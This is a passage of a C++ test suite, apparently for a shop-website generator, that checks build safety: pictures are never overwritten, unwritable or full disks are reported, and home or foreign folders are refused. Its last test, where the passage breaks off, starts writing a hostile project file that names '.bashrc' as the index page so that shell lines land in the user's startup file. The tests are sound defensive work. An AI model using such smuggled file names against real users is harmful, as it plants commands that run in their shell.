#include "DriverFixture.h"

#include "generator/SiteFolder.h"
#include "model/WaterVars.h"
#include "platform/FileCopy.h"
#include "platform/OutputFolder.h"
#include "support/RunProgram.h"
#include "platform/SecretStore.h"
#include "project/FolderImport.h"
#include "project/PageNames.h"
#include "project/ProjectCommands.h"
#include "project/ShopletFile.h"
#include "project/SiteFiles.h"
#include "support/FileBytes.h"
#include "support/FillingDisk.h"
#include "support/NoRoomToWrite.h"
#include "support/RequirePeer.h"
#include "support/TestRun.h"

#include <QColor>
#include <QDirIterator>
#include <QStandardPaths>
#include <QCryptographicHash>
#include <QDateTime>
#include <QImage>
#include <QRegularExpression>
#include <QThread>
#include <QUrl>

#include <algorithm>
#include <cerrno>
#include <cstring>
#include <functional>
#include <mutex>
#include <vector>

#include <sys/stat.h>
#include <unistd.h>

namespace {

// The settings of one kind of build that works on pictures.
struct BuildKind {
    const char* name;
    std::function<void()> set;
};

std::vector<BuildKind> buildKinds()
{
    return {
        { "full size, copied", [] {} },
        { "turned",
            [] {
                for (Product& p : prefs.products)
                    p.rotation = Rotation::Quarter;
            } },
        { "watermarked",
            [] {
                shoppingcart.WATERMARKBox = true;
                WaterVars.W1Text = QStringLiteral("PROOF");
                WaterVars.W1Size = 20;
                WaterVars.W1Color = QColor(255, 0, 0);
            } },
        { "scaled",
            [] {
                prefs.ImgHeight = true;
                prefs.ImgHeightSize = QStringLiteral("20");
            } },
        { "scaled to height 0",
            [] {
                prefs.ImgHeight = true;
                prefs.ImgHeightSize = QStringLiteral("0");
            } },
        { "text files only", [] { shoppingcart.CreateHTMLOnly = true; } },
    };
}

} // namespace

class SiteFolderTest : public DriverTestWithHome {
protected:
    BuildOutcome build()
    {
        RecordingProgress progress;
        return createSite(progress);
    }

    // Products and a logo whose names no FAT volume takes as they stand, beside names that it takes, pictures named
    // after them; names that differ in letter case and in the form of an accent alone.
    void addProductsOfHostileNames()
    {
        // "café" twice: its accent typed as one character, then as a letter and an accent, which a file system that
        // folds the two forms (as the Mac's do) holds as one name.
        const char* const names[] = { "Sunset: Beach?", "   ", "CON", "nul.png", "a|b<c>", "Quote \"me\"",
            "Back\\slash", "Tab\there", "Ends with a dot.", "Mug", "mug", "MUG.jpg", ".hidden", "Café 日本",
            "Plain name", "CONIN$", "conout$.png", "caf\xc3\xa9", "cafe\xcc\x81" };
        for (const char* name : names)
            addPictureProduct(QString::fromUtf8(name),
                m_elsewhere.filePath(QStringLiteral("pictures/%1.jpg").arg(prefs.products.size())));
        shoppingcart.UseImageasFileName = true; // the pages are named after the pictures too
        prefs.LogoPop = QStringLiteral("2");
        prefs.CustomLogoPath = m_elsewhere.filePath(QStringLiteral("logo: mine?.png"));
        QImage logo(20, 10, QImage::Format_RGB32);
        logo.fill(Qt::red);
        ASSERT_TRUE(logo.save(prefs.CustomLogoPath, "PNG"));
        prefs.CustomLogoCanvas = logo;
    }

    // A product with a picture of its own, written as a JPEG of a few colours.
    static void addPictureProduct(const QString& name, const QString& picture)
    {
        QImage image(40, 30, QImage::Format_RGB32);
        image.fill(QColor(30, 120, 200));
        for (int x = 0; x < 20; ++x)
            image.setPixelColor(x, x % 30, Qt::yellow);
        QDir().mkpath(QFileInfo(picture).absolutePath());
        ASSERT_TRUE(image.save(picture, "JPEG"));
        addProduct(name, QStringLiteral("5"));
        prefs.products.last().imagePath = picture;
    }

    static QHash<QString, QByteArray> bytesOf(const QStringList& files)
    {
        QHash<QString, QByteArray> bytes;
        for (const QString& f : files)
            bytes.insert(f, contents(f));
        return bytes;
    }

    QStringList listed() const
    {
        const auto list = readSiteFileList(m_dir.path());
        return list ? list->paths() : QStringList();
    }
};

// Photos in Shop/images with Shop as the output folder: a scaled build replaced every original by its scaled copy, a
// watermarked build marked them again at each build, a turned one turned them again, the scaled height 0 deleted
// them, and the build said it succeeded. Create refuses such a folder, naming it, and the build itself never writes
// over a product's picture, by whatever path it is reached.
TEST_F(SiteFolderTest, ABuildOfAnyKindLeavesTheProductPicturesAsTheyAre)
{
    struct Place {
        const char* name;
        const char* folder; // where the pictures are, in the output folder
        const char* refusedIn; // the folder named by the refusal, or nullptr when the build may go on
    };
    for (const Place place :
        { Place { "in images", "images", "images" }, Place { "in thumbnails", "thumbnails", "thumbnails" },
            Place { "the output folder itself", "", nullptr } }) {
        for (const BuildKind& kind : buildKinds()) {
            SCOPED_TRACE(std::string(place.name) + ", " + kind.name);
            QDir(m_dir.path()).removeRecursively();
            QDir().mkpath(m_dir.path());
            prefs.products.clear();
            prefs.ImgHeight = false;
            shoppingcart.WATERMARKBox = false;
            shoppingcart.CreateHTMLOnly = false;
            QStringList pictures;
            for (const char* name : { "sunset.jpg", "harbour.jpg" }) {
                pictures << QDir(out(QLatin1String(place.folder))).filePath(QLatin1String(name));
                addPictureProduct(QLatin1String(name), pictures.last());
            }
            kind.set();
            const auto originals = bytesOf(pictures);
            testNotifier().clear();
            if (!place.refusedIn) {
                // Create asks before it builds beside the photos; here the user says Yes, to each build.
                testNotifier().setNextAnswer(Notifier::Answer::Yes);
                testNotifier().setNextAnswer(Notifier::Answer::Yes);
            }

            if (place.refusedIn) {
                // Create refuses before anything is written, the project copy included.
                EXPECT_EQ(build(), BuildOutcome::Stopped);
                ASSERT_EQ(testNotifier().messages.size(), 1);
                EXPECT_TRUE(testNotifier().messages.at(0).contains(
                    QStringLiteral("\"%1\"").arg(out(QLatin1String(place.refusedIn)))))
                    << testNotifier().messages.at(0).toStdString();
                EXPECT_EQ(filesWritten().size(), pictures.size());
                // The build itself, reached without Create's check, refuses too.
                testNotifier().clear();
                RecordingProgress progress;
                EXPECT_NE(CreateRoll(testRun(), progress), BuildOutcome::Finished);
                EXPECT_EQ(testNotifier().messages.size(), 1);
            } else if (std::string(kind.name) == "scaled to height 0") {
                // A height that makes no picture is refused before the build, with one message.
                EXPECT_EQ(build(), BuildOutcome::Stopped);
                EXPECT_EQ(testNotifier().messages.size(), 1) << testNotifier().messages.join('|').toStdString();
            } else {
                EXPECT_NE(build(), BuildOutcome::Stopped) << testNotifier().messages.join('|').toStdString();
                EXPECT_NE(build(), BuildOutcome::Stopped) << "a second build, with the first one's files there";
            }
            EXPECT_EQ(bytesOf(pictures), originals);
        }
    }

    // A picture that a build would write over under another name, a second name of a product picture: the build
    // stops there, naming the file.
    QDir(m_dir.path()).removeRecursively();
    QDir().mkpath(m_dir.path());
    prefs.products.clear();
    prefs.ImgHeight = false;
    addPictureProduct(QStringLiteral("logo"), out(QStringLiteral("photos/logo.jpg")));
    ASSERT_EQ(::link(QFile::encodeName(prefs.products.last().imagePath).constData(),
                  QFile::encodeName(out(QStringLiteral("wcreated.jpg"))).constData()),
        0);
    const QByteArray original = contents(prefs.products.last().imagePath);
    testNotifier().clear();
    RecordingProgress progress;
    EXPECT_EQ(CreateRoll(testRun(), progress), BuildOutcome::Failed);
    // The writer's own words, then the file and why.
    ASSERT_EQ(testNotifier().messages.size(), 1);
    EXPECT_TRUE(testNotifier().messages.at(0).startsWith(
        QStringLiteral("Unable to make created logo: the logo \"%1\" is one of the project's own files (a product's "
                       "picture, its template or logo), which a build never replaces.")
            .arg(out(QStringLiteral("wcreated.jpg")))))
        << testNotifier().messages.at(0).toStdString();
    EXPECT_EQ(contents(prefs.products.last().imagePath), original);
}

// 300 photos into a read-only folder showed 1,210 message boxes, one after another, with Cancel out of reach. A
// file that cannot be written stops the build with one message that names it and the reason, pictures and pages
// alike.
TEST_F(SiteFolderTest, AFolderThatCannotBeWrittenGivesOneMessage)
{
    for (int i = 0; i < 30; ++i)
        addPictureProduct(
            QStringLiteral("photo %1.jpg").arg(i), m_elsewhere.filePath(QStringLiteral("p%1.jpg").arg(i)));

    // A first build makes what Create keeps outside the site (the key of protected settings).
    ASSERT_EQ(build(), BuildOutcome::Finished) << testNotifier().messages.join('|').toStdString();
    BuildOutcome outcome = BuildOutcome::Finished;
    withNoRoomToWrite([&] { outcome = build(); });
    EXPECT_EQ(outcome, BuildOutcome::Failed);
    ASSERT_EQ(testNotifier().messages.size(), 1) << testNotifier().messages.join('|').toStdString();
    EXPECT_TRUE(testNotifier().messages.at(0).startsWith(
        QStringLiteral("The style sheet \"%1\" could not be written: File too large. The site in \"%2\" is unchanged")
            .arg(out(QStringLiteral("KVRDefault.css")), m_dir.path())))
        << testNotifier().messages.at(0).toStdString();
    EXPECT_FALSE(testRun().CancelEverything) << "the build stopped at the failure, not at a Cancel";

    // Pictures that cannot be written, on the picture work's threads: in the site of the first build, a folder takes
    // the place of every picture in images and thumbnails (no rights let a file replace it, not even root's). The
    // writer's words are the list of the pictures that failed, or, when the build stopped before a row could gather
    // one, the build's own.
    for (const char* folder : { "images", "thumbnails" }) {
        for (int i = 0; i < 30; ++i) {
            const QString picture = out(QStringLiteral("%1/photo %2.jpg").arg(QLatin1String(folder)).arg(i));
            ASSERT_TRUE(QFile::remove(picture));
            ASSERT_TRUE(QDir().mkdir(picture));
        }
    }
    testNotifier().clear();
    EXPECT_EQ(build(), BuildOutcome::Failed);
    ASSERT_EQ(testNotifier().messages.size(), 1) << testNotifier().messages.join('|').toStdString();
    static const QRegularExpression picture(
        QStringLiteral("^(Some pictures of the site could not be made:\n\n(.+\n)+\nt|T)he "
                       "(picture|thumbnail) \".*/(images|thumbnails)/photo (\\d+)\\.jpg\" of the product \"photo "
                       "\\5\\.jpg\" could not be written: Is a directory\\. The site in \"%1\" is incomplete: .+$")
            .arg(QRegularExpression::escape(m_dir.path())));
    EXPECT_TRUE(picture.match(testNotifier().messages.at(0)).hasMatch()) << testNotifier().messages.at(0).toStdString();
}

// A rebuild over a whole site on a disk that fills part way: the image writer removed the earlier pictures after a
// failed copy or write, and the site showed broken pictures until it was built again. One table over an earlier whole
// site: the disk fills when a picture is copied, a picture is scaled, a thumbnail, a product page, the index page or
// the checkout page is written, or the site's list of its files. The rebuild also drops a product and moves the orders
// from the ASP script to the PHP one, so the earlier site has files the new one no longer needs. Every file of the
// earlier site ends as its old copy or its new one, a file is gone only when the new site has no place for it and the
// whole new site is written, and the build's message names the files that are still the earlier site's.
TEST_F(SiteFolderTest, ARebuildOnADiskThatFillsLeavesEachFileOldOrNewAndSaysWhichAreOld)
{
    struct Step {
        const char* name;
        const char* file; // the file whose write meets the full disk
        bool scaled;
    };
    const Step steps[] = {
        { "a copied picture", "images/photo_002.jpg", false },
        { "a scaled picture", "images/photo_002.jpg", true },
        { "a thumbnail", "thumbnails/photo_002.jpg", false },
        { "a product page", "pages/p002.html", false },
        { "the index page", "index.html", false },
        { "the checkout page", "checkout1.html", false },
        { "the list of the site's files", kSiteFileListName, false },
    };
    ASSERT_TRUE(QDir().mkpath(m_elsewhere.filePath(QStringLiteral("photos"))));
    const auto picture = [this](int i) {
        return m_elsewhere.filePath(QStringLiteral("photos/photo_%1.jpg").arg(i, 3, 10, QLatin1Char('0')));
    };
    const QString reference = m_elsewhere.filePath(QStringLiteral("reference"));
    for (const Step& step : steps) {
        SCOPED_TRACE(step.name);
        FillingDisk disk(m_elsewhere.filePath(QStringLiteral("disk")));
        const QString site = m_elsewhere.filePath(QStringLiteral("disk/site"));
        ASSERT_TRUE(QDir().mkpath(site));
        QDir(reference).removeRecursively();
        ASSERT_TRUE(QDir().mkpath(reference));

        // The earlier site: four photos, orders by the ASP script.
        prefs.products.clear();
        prefs.ImgHeight = step.scaled;
        prefs.ImgHeightSize = QStringLiteral("30");
        prefs.BevelNone = false;
        prefs.BevelPHPEmail = false;
        prefs.BevelASPEmail = true;
        prefs.aspTo = prefs.phpto = QStringLiteral("shop@example.com");
        prefs.aspFrom = prefs.phpfrom = QStringLiteral("shop@example.com");
        prefs.aspSubject = prefs.phpsubject = QStringLiteral("Order");
        for (int i = 10; i <= 13; ++i)
            prefs.BI[i] = false; // no card fields: no note that card numbers go by plain mail
        for (int i = 1; i <= 4; ++i) {
            ASSERT_TRUE(writeMarkedPicture(picture(i), QColor(40 * i, 90, 200)));
            addProduct(QStringLiteral("photo_%1.jpg").arg(i, 3, 10, QLatin1Char('0')), QStringLiteral("5"),
                QStringLiteral("as first built"));
            prefs.products.last().imagePath = picture(i);
        }
        prefs.outputFolder = site;
        ASSERT_EQ(build(), BuildOutcome::Finished) << testNotifier().messages.join('|').toStdString();
        const QHash<QString, Found> earlier = filesBelow(site);
        ASSERT_TRUE(earlier.contains(QLatin1String(step.file)));
        ASSERT_TRUE(earlier.contains(QStringLiteral("process.asp")));

        // The rebuild: new pictures and descriptions, one product fewer, orders by the PHP script. Its site, made
        // whole in a folder of its own, holds the new copy of each file.
        prefs.products.removeLast();
        for (int i = 1; i <= 3; ++i) {
            ASSERT_TRUE(writeMarkedPicture(picture(i), QColor(200, 40 * i, 60)));
            prefs.products[i - 1].description = QStringLiteral("as built again");
        }
        prefs.BevelASPEmail = false;
        prefs.BevelPHPEmail = true;
        prefs.outputFolder = reference;
        testNotifier().clear();
        ASSERT_EQ(build(), BuildOutcome::Finished) << testNotifier().messages.join('|').toStdString();
        const QHash<QString, Found> fresh = filesBelow(reference);

        prefs.outputFolder = site;
        testNotifier().clear();
        const QString failing = QDir(site).filePath(QLatin1String(step.file));
        std::mutex lock;
        int made = 0; // times the failing file was made: the list is written once, at the end
        setFolderChangeHook([&](FolderChange change, const QString& path) {
            const std::lock_guard<std::mutex> hold(lock);
            if (change == FolderChange::NewFile && path == failing && ++made == 1)
                disk.fill();
        });
        const BuildOutcome outcome = build();
        setFolderChangeHook(nullptr);
        disk.empty();
        EXPECT_EQ(outcome, BuildOutcome::Failed);
        EXPECT_EQ(made, 1) << "the step was reached once";
        const QHash<QString, Found> after = filesBelow(site);

        // Each earlier file is its old copy (the same file as before, untouched) or its new one, or gone when the new
        // site has no such file and the build wrote the whole new site (which only the list follows): the earlier
        // pages that still link to a file keep it.
        const bool whole = qstrcmp(step.file, kSiteFileListName) == 0;
        QStringList old;
        for (auto it = earlier.cbegin(); it != earlier.cend(); ++it) {
            const QString& path = it.key();
            SCOPED_TRACE(path.toStdString());
            if (path == QLatin1String(kSiteFileListName))
                continue;
            if (!after.contains(path)) {
                EXPECT_TRUE(whole && !fresh.contains(path)) << "a file of the site is gone";
                continue;
            }
            const Found& now = after.value(path);
            if (now.inode == it->inode) {
                EXPECT_EQ(now.bytes, it->bytes) << "changed in place";
                old << path;
            } else {
                EXPECT_TRUE(fresh.contains(path) && now.bytes == fresh.value(path).bytes) << "neither old nor new";
            }
        }
        // The failure left files of the earlier site, as a rule the failing one among them (unless a picture thread's
        // file replaced meanwhile freed room on the full disk just before its write, which then went whole: it is
        // then its new copy, as checked above); the list is one of the two lists, and still the earlier one when it
        // could not be written.
        if (!whole) {
            EXPECT_FALSE(old.isEmpty()) << "no file of the earlier site is left as it was";
        }
        EXPECT_TRUE(readSiteFileList(site).has_value());
        if (whole) {
            const QString list = QLatin1String(kSiteFileListName);
            EXPECT_EQ(after.value(list).inode, earlier.value(list).inode);
            old << list;
        }

        // One message: the file, the system's reason, and how many of the site's files and which are still old.
        ASSERT_EQ(testNotifier().messages.size(), 1) << testNotifier().messages.join('|').toStdString();
        const QString said = testNotifier().messages.at(0);
        // The first write to fail: the step's, or one that a picture thread made meanwhile.
        static const QRegularExpression failed(QStringLiteral(
            "(?:^T|: t|\n\nt)he [^\"]+ \"([^\"]+)\"(?: of the product \"[^\"]+\")? could not be written: ([^.]+)\\. "));
        const QRegularExpressionMatch first = failed.match(said);
        ASSERT_TRUE(first.hasMatch()) << said.toStdString();
        EXPECT_TRUE(first.captured(1).startsWith(site + QLatin1Char('/'))) << said.toStdString();
        EXPECT_EQ(first.captured(2), disk.reason());
        static const QRegularExpression stillOld(QStringLiteral(
            "The site in \"[^\"]+\" is incomplete: (\\d+) of its files (?:is|are) still (?:that|those) of an earlier "
            "build \\(([^)]+)\\)"));
        const QRegularExpressionMatch m = stillOld.match(said);
        if (old.isEmpty()) {
            EXPECT_FALSE(m.hasMatch()) << said.toStdString();
            continue;
        }
        ASSERT_TRUE(m.hasMatch()) << said.toStdString();
        EXPECT_EQ(m.captured(1).toInt(), old.size()) << said.toStdString();
        QString named = m.captured(2);
        named.remove(QRegularExpression(QStringLiteral(" and \\d+ more$")));
        for (const QString& file : named.split(QStringLiteral(", ")))
            EXPECT_TRUE(old.contains(file)) << file.toStdString() << " is named but was written anew";
    }
}

// Pages left from an earlier, larger build kept old prices and cart forms. The build removes the product pages and
// pictures that it wrote before and no longer writes, and nothing else: not a file the merchant put there, not one
// the merchant changed since.
TEST_F(SiteFolderTest, ARebuildRemovesOnlyTheProductFilesItWroteAndNoLongerWrites)
{
    shoppingcart.UseImageasFileName = true;
    for (const char* name : { "Apple", "Pear", "Plum" })
        addPictureProduct(QLatin1String(name), m_elsewhere.filePath(QLatin1String(name) + QStringLiteral(".jpg")));
    ASSERT_EQ(build(), BuildOutcome::Finished) << testNotifier().messages.join('|').toStdString();
    for (const char* file : { "pages/Plum.jpg.html", "images/Plum.jpg", "thumbnails/Plum.jpg", "index.html" })
        EXPECT_TRUE(listed().contains(QLatin1String(file))) << file;
    EXPECT_FALSE(listed().contains(QLatin1String(kSiteFileListName)));

    writeFile(out(QStringLiteral("pages/mine.html")), "the merchant's own page");
    writeFile(out(QStringLiteral("images/Pear.jpg")), "the merchant's own picture now");
    // An edit of the same size whose modification time is put back as it was is still an edit.
    const QString edited = out(QStringLiteral("pages/Pear.jpg.html"));
    const QDateTime builtAt = QFileInfo(edited).lastModified();
    QByteArray page = contents(edited);
    page.replace("Pear", "Peer");
    QThread::msleep(20);
    writeFile(edited, page);
    {
        QFile file(edited);
        ASSERT_TRUE(file.open(QIODevice::ReadWrite) && file.setFileTime(builtAt, QFileDevice::FileModificationTime));
    }
    ASSERT_EQ(QFileInfo(edited).lastModified(), builtAt);
    for (int i = 0; i < 2; ++i) {
        prefs.products.removeLast();
    }
    ASSERT_EQ(build(), BuildOutcome::Finished) << testNotifier().messages.join('|').toStdString();
    for (const char* gone :
        { "pages/Plum.jpg.html", "images/Plum.jpg", "thumbnails/Plum.jpg", "thumbnails/Pear.jpg" }) {
        EXPECT_FALSE(QFileInfo::exists(out(QLatin1String(gone)))) << gone;
        EXPECT_FALSE(listed().contains(QLatin1String(gone))) << gone;
    }
    EXPECT_EQ(readBytes(QStringLiteral("pages/mine.html")), QByteArray("the merchant's own page"));
    EXPECT_EQ(readBytes(QStringLiteral("images/Pear.jpg")), QByteArray("the merchant's own picture now"));
    EXPECT_TRUE(listed().contains(QStringLiteral("images/Pear.jpg")));
    EXPECT_EQ(contents(edited), page);
    EXPECT_TRUE(listed().contains(QStringLiteral("pages/Pear.jpg.html")));
    for (const char* kept : { "pages/Apple.jpg.html", "images/Apple.jpg", "thumbnails/Apple.jpg", "index.html" })
        EXPECT_TRUE(QFileInfo::exists(out(QLatin1String(kept)))) << kept;
    EXPECT_FALSE(read(QStringLiteral("index.html")).contains(QStringLiteral("Plum")));
}

// The site's list of its files named the pictures in the order their threads finished them, so two builds of one
// photo store differed. The list holds the files by path: two builds give one text, times apart.
TEST_F(SiteFolderTest, TwoBuildsOfOnePhotoStoreListTheirFilesAlike)
{
    for (int i = 0; i < 12; ++i)
        addPictureProduct(QStringLiteral("photo %1").arg(i), m_elsewhere.filePath(QStringLiteral("p%1.jpg").arg(i)));
    prefs.ImgHeight = true;
    prefs.ImgHeightSize = QStringLiteral("20");
    static const QRegularExpression time(QStringLiteral("\"(modified|changed)\": *[0-9]+"));
    QStringList lists;
    for (int run = 0; run < 2; ++run) {
        SCOPED_TRACE(run);
        ASSERT_TRUE(QDir(m_dir.path()).removeRecursively() && QDir().mkpath(m_dir.path()));
        ASSERT_EQ(build(), BuildOutcome::Finished) << testNotifier().messages.join('|').toStdString();
        lists << read(QLatin1String(kSiteFileListName)).replace(time, QStringLiteral("\"\\1\": 0"));
        QStringList paths = listed();
        ASSERT_GT(paths.size(), 36) << "a page, a picture and a thumbnail of each product";
        const QStringList written = paths;
        paths.sort();
        EXPECT_EQ(written, paths) << "by path";
    }
    EXPECT_EQ(lists.at(0), lists.at(1));
}

// When Create asks, refuses or goes on. Asked through the notifier, so the window and the devtool share it; Cancel,
// the default, builds nothing.
TEST_F(SiteFolderTest, CreateAsksOnlyBeforeBuildingIntoAnotherProjectsSite)
{
    const QString ownProject = m_elsewhere.filePath(QStringLiteral("shop.txt"));
    const QString otherProject = m_elsewhere.filePath(QStringLiteral("other.txt"));
    writeFile(ownProject, "project");
    writeFile(otherProject, "project");
    addProduct(QStringLiteral("Mug"), QStringLiteral("1"));
    const auto project = [](const QString& file) {
        prefs.albumFilePath = file;
        prefs.AlbumFile = file;
        prefs.albumname = QFileInfo(file).fileName();
    };
    // Each case makes its folder, then Create runs with the answer given (none: the default).
    struct Case {
        const char* name;
        std::function<QString()> folder; // the output folder, made ready
        enum { Builds, Asks, Refused } what;
        const char* words; // in the question or the refusal
    };
    const QString site = m_elsewhere.filePath(QStringLiteral("site"));
    const auto fresh = [site] {
        QDir(site).removeRecursively();
        return site;
    };
    const auto builtBy = [&](const QString& file) {
        return [&, file] {
            fresh();
            project(file);
            prefs.outputFolder = site;
            RecordingProgress progress;
            EXPECT_EQ(createSite(progress), BuildOutcome::Finished);
            project(ownProject);
            return site;
        };
    };
    // A site whose list an older build wrote: the plain digest of the project file's path in place of the keyed one.
    const auto listedByAnOlderBuild = [&](const QString& file) {
        return [&, file] {
            builtBy(file)();
            auto list = readSiteFileList(site);
            EXPECT_TRUE(list);
            list->projectKey = QString::fromLatin1(
                QCryptographicHash::hash(QFileInfo(file).canonicalFilePath().toUtf8(), QCryptographicHash::Sha256)
                    .toHex());
            EXPECT_TRUE(writeSiteFileList(site, *list));
            return site;
        };
    };
    const Case cases[] = {
        { "a new folder", [&] { return fresh() + QStringLiteral("/new"); }, Case::Builds, "" },
        { "a rebuild of the same project's site listed by an older build", listedByAnOlderBuild(ownProject),
            Case::Builds, "" },
        { "a site of another project listed by an older build", listedByAnOlderBuild(otherProject), Case::Asks,
            "built from another project (\"other.txt\")" },
        { "an empty folder",
            [&] {
                QDir().mkpath(fresh());
                return site;
            },
            Case::Builds, "" },
        { "a rebuild of the same project", builtBy(ownProject), Case::Builds, "" },
        { "a site of a project never saved", builtBy(QString()), Case::Builds, "" },
        { "the pictures and the project file themselves",
            [&] {
                fresh();
                QDir().mkpath(site);
                writeFile(site + QStringLiteral("/shop.txt"), "project");
                project(site + QStringLiteral("/shop.txt"));
                return site;
            },
            Case::Builds, "" },
        { "a site of another project", builtBy(otherProject), Case::Asks,
            "built from another project (\"other.txt\")" },
        { "a site built without a list",
            [&] {
                builtBy(otherProject)();
                QFile::remove(site + QLatin1Char('/') + QLatin1String(kSiteFileListName));
                return site;
            },
            Case::Asks, "built without a list of its files" },
        { "a folder of someone's web pages and photos",
            [&] {
                QDir().mkpath(fresh());
                writeFile(site + QStringLiteral("/index.html"), "<p>my own page</p>");
                writeFile(site + QStringLiteral("/photo.jpg"), "my photo");
                return site;
            },
            Case::Refused, "holds files that no site build wrote (\"index.html\")" },
        { "a site of this project whose first build stopped before its end",
            [&] {
                QDir().mkpath(fresh() + QStringLiteral("/pages"));
                project(ownProject);
                EXPECT_TRUE(claimSiteFolder(liveProject(), *OutputFolder::open(site)));
                writeFile(site + QStringLiteral("/KVRDefault.css"), "body {}");
                writeFile(site + QStringLiteral("/pages/p001.html"), "<p>Mug</p>");
                return site;
            },
            Case::Builds, "" },
        { "files no build wrote",
            [&] {
                QDir().mkpath(fresh());
                writeFile(site + QStringLiteral("/notes.txt"), "mine");
                return site;
            },
            Case::Refused, "holds files that no site build wrote (\"notes.txt\")" },
        { "the home folder", [&] { return QDir::homePath(); }, Case::Refused, "is your home folder" },
        { "a folder above the home folder", [&] { return m_elsewhere.path(); }, Case::Refused,
            "holds your home folder" },
    };
    for (const Case& c : cases) {
        for (const Notifier::Answer answer : { Notifier::Answer::Cancel, Notifier::Answer::Yes }) {
            SCOPED_TRACE(std::string(c.name) + (answer == Notifier::Answer::Yes ? ", answered Yes" : ""));
            project(ownProject);
            prefs.outputFolder = c.folder();
            const QString folder = prefs.outputFolder;
            const QStringList before = QDir(folder).entryList(QDir::AllEntries | QDir::Hidden | QDir::NoDotAndDotDot);
            testNotifier().clear();
            if (c.what == Case::Asks)
                testNotifier().setNextAnswer(answer);
            const BuildOutcome outcome = build();
            const bool built = c.what == Case::Builds || (c.what == Case::Asks && answer == Notifier::Answer::Yes);
            EXPECT_EQ(outcome, built ? BuildOutcome::Finished : BuildOutcome::Stopped);
            EXPECT_EQ(testNotifier().questions.size(), c.what == Case::Asks ? 1 : 0);
            EXPECT_EQ(testNotifier().messages.size(), c.what == Case::Refused ? 1 : 0);
            const QString said = testNotifier().questions.value(0) + testNotifier().messages.value(0);
            EXPECT_TRUE(said.contains(QLatin1String(c.words))) << said.toStdString();
            if (c.what != Case::Builds) {
                EXPECT_TRUE(said.contains(QStringLiteral("\"%1\"").arg(folder))) << said.toStdString();
            }
            if (!built) {
                EXPECT_EQ(QDir(folder).entryList(QDir::AllEntries | QDir::Hidden | QDir::NoDotAndDotDot), before);
            } else {
                EXPECT_TRUE(QFileInfo::exists(QDir(folder).filePath(QStringLiteral("index.html"))));
                const auto list = readSiteFileList(folder);
                ASSERT_TRUE(list);
                EXPECT_EQ(list->projectName, QStringLiteral("shop.txt"));
            }
            if (c.what == Case::Builds)
                break;
        }
    }
}

// A first build stopped before its end (killed, the machine turned off) left files and no list, so the next Create
// asked whether the folder held "an earlier version, or another project". The list naming the project is written
// before anything else: wherever the build stops, the files it wrote stand beside a list of this project.
TEST_F(SiteFolderTest, ABuildStoppedAnywhereLeavesAFolderTheNextCreateKnows)
{
    const QString projectFile = m_elsewhere.filePath(QStringLiteral("shop.txt"));
    writeFile(projectFile, "project");
    prefs.albumFilePath = projectFile;
    prefs.AlbumFile = projectFile;
    prefs.albumname = QStringLiteral("shop.txt");
    for (int i = 0; i < 5; ++i)
        addPictureProduct(QStringLiteral("photo %1").arg(i), m_elsewhere.filePath(QStringLiteral("p%1.jpg").arg(i)));
    // Looks at the folder at every step of the build, as a stop there would leave it.
    struct Looking : RecordingProgress {
        QString folder;
        int withFiles = 0;
        QStringList unclaimed;
        void look()
        {
            const QStringList entries = QDir(folder).entryList(QDir::AllEntries | QDir::Hidden | QDir::NoDotAndDotDot);
            if (entries.isEmpty())
                return;
            ++withFiles;
            const auto list = readSiteFileList(folder);
            if (!list || !isOpenProjectKey(list->projectKey))
                unclaimed << entries.join(QLatin1Char(','));
        }
        void setTexts(const QString& top, const QString& bottom) override
        {
            RecordingProgress::setTexts(top, bottom);
            look();
        }
        void setValue(int value) override
        {
            RecordingProgress::setValue(value);
            look();
        }
    } progress;
    progress.folder = m_dir.path();
    ASSERT_EQ(createSite(progress), BuildOutcome::Finished) << testNotifier().messages.join('|').toStdString();
    EXPECT_GT(progress.withFiles, 0);
    EXPECT_TRUE(progress.unclaimed.isEmpty()) << progress.unclaimed.value(0).toStdString();
}

// The list of the site's files is served with the site: it holds no trace of the merchant's own folders, neither the
// project file's path nor a plain digest of it (against which guesses could be tested), only a digest keyed with the
// program's own key, which another key does not give; the next build of the project is recognised by it.
TEST_F(SiteFolderTest, TheSiteListHoldsNoTraceOfTheProjectsFolder)
{
    const QString folder = m_elsewhere.filePath(QStringLiteral("Jane Doe clients"));
    const QString file = folder + QStringLiteral("/shop.txt");
    QDir().mkpath(folder);
    writeFile(file, "project");
    prefs.albumFilePath = file;
    prefs.AlbumFile = file;
    prefs.albumname = QStringLiteral("shop.txt");
    addProduct(QStringLiteral("Mug"), QStringLiteral("1"));
    prefs.outputFolder = m_elsewhere.filePath(QStringLiteral("site"));
    testNotifier().clear();
    ASSERT_EQ(build(), BuildOutcome::Finished);
    const QByteArray text = contents(prefs.outputFolder + QLatin1Char('/') + QLatin1String(kSiteFileListName));
    const auto plain
        = [](const QString& t) { return QCryptographicHash::hash(t.toUtf8(), QCryptographicHash::Sha256).toHex(); };
    for (const QString& path : { file, QFileInfo(file).canonicalFilePath(), folder, m_elsewhere.path() }) {
        SCOPED_TRACE(path.toStdString());
        EXPECT_FALSE(text.contains(path.toUtf8()));
        EXPECT_FALSE(text.contains(plain(path)));
    }
    EXPECT_FALSE(text.contains("Jane"));
    const auto list = readSiteFileList(prefs.outputFolder);
    ASSERT_TRUE(list);
    EXPECT_TRUE(list->projectKey.startsWith(QStringLiteral("k1:"))) << list->projectKey.toStdString();
    EXPECT_EQ(list->projectKey.size(), 3 + 64);
    EXPECT_TRUE(isOpenProjectKey(list->projectKey));

    // another key makes another digest of the same path
    SecretStore::setKeyFile(m_elsewhere.filePath(QStringLiteral("other.key")));
    EXPECT_NE(openProjectKey(), list->projectKey);
    EXPECT_FALSE(isOpenProjectKey(list->projectKey));
    SecretStore::setKeyFile(QString());

    // the next build goes on unasked
    ASSERT_EQ(build(), BuildOutcome::Finished);
    EXPECT_TRUE(testNotifier().questions.isEmpty()) << testNotifier().questions.join('|').toStdString();
    EXPECT_EQ(readSiteFileList(prefs.outputFolder)->projectKey, list->projectKey);
}

// A project from elsewhere names its index page ".bashrc" and the user's home as the output folder, with lines for
// the shell in its title: Create wrote them into ~/.bashrc. The loader takes no such page name, Create refuses the
// home folder, and a build into a folder of its own writes no hidden file.
TEST_F(SiteFolderTest, AHostileProjectWritesNothingOutsideAFreshOutputFolder)
{
    const QString home = QDir::homePath();
    writeFile(home + QStringLiteral("/.bashrc"), "# the user's own\n");
    const QString hostile = m_elsewhere.filePath(QStringLiteral("gift.shoplet"));
    writeFile(hostile,
        QStringLiteral(
            "<outfield>%1</outfield>\r<file_index_name>.bashrc</file_index_name>\r<File_Suffix></File_Suffix>\r"
